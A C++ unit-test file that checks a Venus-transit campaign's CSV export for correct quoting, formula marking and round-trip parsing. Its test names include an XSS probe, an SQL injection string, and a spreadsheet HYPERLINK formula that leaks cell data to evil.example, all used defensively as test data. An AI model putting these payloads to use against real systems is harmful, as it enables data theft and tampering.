#include "server/campaign_export.h"

#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "campaign/tables/timing_table.h"
#include "toolkit/csv_reader.h"

namespace server {

namespace TRANSIT_TEST_FILE {

TEST(CampaignExport, QuotesEveryNameSoThatTheCampaignsReaderReadsItBack) {
  const std::vector<std::string> names = {"# not a comment",
                                          "Anna, Leiden",
                                          "\"quoted\" \"\"twice\"\"",
                                          "<script>alert(1)</script>",
                                          "'); DROP TABLE entries;--",
                                          "semi;colon",
                                          "\xC3\xA9tienne",
                                          "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
                                          "'=marked already",
                                          "-3.7",
                                          "@home",
                                          "Plain"};
  const CampaignRecord campaign{.Title = "A title, with a comma",
                                .Date = "2004-06-08",
                                .Planet = "venus",
                                .Kind = CampaignKind::Timings,
                                .TokenHash = ""};
  CampaignSnapshot snapshot{.Entries = {}, .Revision = 12};
  std::int64_t id = 0;
  for (const std::string& name : names) {
    snapshot.Entries.push_back({.Id = ++id,
                                .Fields = {.Observer = name,
                                           .Latitude = "52.1",
                                           .Longitude = "-4.5",
                                           .Height = "",
                                           .Contact = "IV",
                                           .Time = "11:20:00.25",
                                           .Date = "",
                                           .Uncertainty = "2",
                                           .X = "",
                                           .Y = ""},
                                .Slot = 3,
                                .State = EntryState::Active,
                                .Revision = id});
  }
  snapshot.Entries.push_back(snapshot.Entries.front());
  snapshot.Entries.back().Id = ++id;
  snapshot.Entries.back().State = EntryState::Withdrawn;  // not exported
  const std::string text = CampaignExport(campaign, snapshot);
  EXPECT_TRUE(
      text.starts_with("# A title, with a comma\n"
                       "# transit-campaign --date 2004-06-08 --planet venus campaign.csv\n"
                       "# revision 12\n"
                       "observer,latitude,longitude,height,contact,time,date,uncertainty\n"
                       "\"# not a comment\",\"52.1\",\"-4.5\",\"\",\"IV\",\"11:20:00.25\","
                       "\"\",\"2\"\n"))
      << text;
  toolkit::CsvTable csv;
  std::string error;
  ASSERT_TRUE(toolkit::ParseCsv(text, csv, error)) << error;
  campaign::TimingTable table;
  ASSERT_TRUE(campaign::BuildTimingTable(csv, table, error)) << error;
  ASSERT_EQ(table.Rows.size(), names.size());
  for (std::size_t i = 0; i < names.size(); ++i) {
    EXPECT_EQ(table.Observers[table.Rows[i].Observer], names[i]);
    EXPECT_EQ(table.Rows[i].Contact, 3u);
    EXPECT_EQ(table.Rows[i].Decimals, 2);
  }
}

// A spreadsheet opening the export shows a formula as text; the numbers
// are as given.
TEST(CampaignExport, MarksANameThatAFormulaWouldBeAndNoNumber) {
  const EntryFields fields{.Observer = "=1+1",
                           .Latitude = "-33.9",
                           .Longitude = "-3.7",
                           .Height = "-2",
                           .Contact = "II",
                           .Time = "05:00:00",
                           .Date = "",
                           .Uncertainty = "+2",
                           .X = "",
                           .Y = ""};
  EXPECT_EQ(ExportRow(CampaignKind::Timings, fields, "2004-06-08"),
            "\"'=1+1\",\"-33.9\",\"-3.7\",\"-2\",\"II\",\"05:00:00\",\"\",\"+2\"\n");
}

TEST(CampaignExport, DatesEveryPosition) {
  const EntryFields fields{.Observer = "B",
                           .Latitude = "1",
                           .Longitude = "2",
                           .Height = "",
                           .Contact = "",
                           .Time = "01:00:00",
                           .Date = "",
                           .Uncertainty = "",
                           .X = "0.1",
                           .Y = "0.2"};
  EXPECT_EQ(ExportHeader(CampaignKind::Positions),
            "observer,latitude,longitude,height,date,time,x,y\n");
  EXPECT_EQ(ExportRow(CampaignKind::Positions, fields, "2012-06-06"),
            "\"B\",\"1\",\"2\",\"\",\"2012-06-06\",\"01:00:00\",\"0.1\",\"0.2\"\n");
}

// The table built in memory is the one the reader parses from the export's
// text, record for record and line for line, for either kind, with
// withdrawn entries among the active ones; each record leads back to its
// own entry.
TEST(CampaignExport, TheTableInMemoryIsTheExportParsed) {
  for (const CampaignKind kind : {CampaignKind::Timings, CampaignKind::Positions}) {
    SCOPED_TRACE(kind == CampaignKind::Timings ? "timings" : "positions");
    const CampaignRecord campaign{.Title = "Transit, \"2012\"",
                                  .Date = "2012-06-06",
                                  .Planet = "venus",
                                  .Kind = kind,
                                  .TokenHash = ""};
    CampaignSnapshot snapshot{.Entries = {}, .Revision = 7};
    const std::vector<std::string> names = {"# first", " padded ", "a, \"b\"", "semi;colon", "Z"};
    for (std::size_t i = 0; i < names.size(); ++i) {
      snapshot.Entries.push_back(
          {.Id = static_cast<std::int64_t>(i + 1),
           .Fields = {.Observer = names[i],
                      .Latitude = "-33.9",
                      .Longitude = "18,4",
                      .Height = i % 2 == 0 ? "" : "120",
                      .Contact = "II",
                      .Time = "01:3" + std::to_string(i) + ":00",
                      .Date = i == 3 ? "2012-06-05" : "",
                      .Uncertainty = "",
                      .X = "0.5",
                      .Y = "-0.25"},
           .Slot = static_cast<std::int64_t>(i),
           .State = i == 1 || i == 4 ? EntryState::Withdrawn : EntryState::Active,
           .Revision = 1});
    }
    toolkit::CsvTable parsed;
    std::string error;
    ASSERT_TRUE(toolkit::ParseCsv(CampaignExport(campaign, snapshot), parsed, error)) << error;
    const ExportTable built = CampaignTable(campaign, snapshot);
    EXPECT_EQ(built.Csv.Separator, parsed.Separator);
    ASSERT_EQ(built.Csv.Records.size(), parsed.Records.size());
    for (std::size_t r = 0; r < parsed.Records.size(); ++r) {
      EXPECT_EQ(built.Csv.Records[r].Line, parsed.Records[r].Line) << r;
      EXPECT_EQ(built.Csv.Records[r].Fields, parsed.Records[r].Fields) << r;
    }
    // Entries 0, 2 and 3 are active; 1 and 4 withdrawn.
    const std::vector<std::size_t> entries = {0, 2, 3};
    ASSERT_EQ(built.EntryAt, entries);
    for (std::size_t k = 0; k < entries.size(); ++k) {
      EXPECT_EQ(EntryOfLine(built, parsed.Records[k + 1].Line), entries[k]);
      EXPECT_EQ(built.Csv.Records[k + 1].Fields[0], names[entries[k]]);
    }
  }
}

}  // namespace TRANSIT_TEST_FILE

}  // namespace server
